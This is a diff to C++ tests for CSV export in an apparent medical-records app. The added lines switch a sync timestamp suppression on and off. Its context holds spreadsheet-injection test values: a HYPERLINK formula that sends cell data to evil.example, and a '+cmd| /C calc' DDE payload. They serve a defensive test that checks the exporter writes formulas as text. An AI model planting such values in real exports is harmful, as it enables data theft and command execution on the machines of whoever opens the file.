@@ -99,6 +99,9 @@ TEST(Export, ValuesKeepTheirExactText) {
   TestApp app;
   {
     auto conn = app.pool().acquire();
+    // The rows keep every value given, their times included, as rows copied from another
+    // computer keep theirs: the change clock draws no time of its own for them.
+    conn->execute("INSERT INTO sync_write_suppression (id) VALUES (1)");
     conn->execute(
         "INSERT INTO patients (id, mrn, name, legal_name, phone, abha_id, age, sex, address, "
         "created_at, record_type) VALUES "
@@ -110,6 +113,7 @@ TEST(Export, ValuesKeepTheirExactText) {
         "INSERT INTO invoices (id, invoice_number, source_type, net_amount, amount_paid, "
         "discount_amount, invoice_date, created_at) VALUES ('i1', 'RPN/2026/08/0001', 'OP', 150, "
         "-25.5, 0.1, 'd', 'c')");
+    conn->execute("DELETE FROM sync_write_suppression");
   }
   fs::path patients = app.dir() / "patients.csv";
   app.host().queue_save_answer(patients.string());
@@ -301,6 +305,8 @@ TEST(Export, FormulaLookingTextIsWrittenAsText) {
   const std::string link = "=HYPERLINK(\"http://evil.example/?d=\"&A2,\"Click\")";
   {
     auto conn = app.pool().acquire();
+    // Every value as given, times included (the change clock draws none for them).
+    conn->execute("INSERT INTO sync_write_suppression (id) VALUES (1)");
     conn->execute(
         "INSERT INTO patients (id, mrn, name, legal_name, phone, address, created_at, "
         "record_type) VALUES ('p1', 'P-000001', ?1, '+cmd|'' /C calc''!A0', '9840012345', "
@@ -313,6 +319,7 @@ TEST(Export, FormulaLookingTextIsWrittenAsText) {
     conn->execute(
         "INSERT INTO invoice_payments (id, invoice_id, amount, payment_mode, paid_at) VALUES "
         "('pay1', 'i1', 500, 'Cash', 'c'), ('pay2', 'i1', -500, '=Cash refund', 'c')");
+    conn->execute("DELETE FROM sync_write_suppression");
   }
   fs::path patients = app.dir() / "patients.csv";
   app.host().queue_save_answer(patients.string());
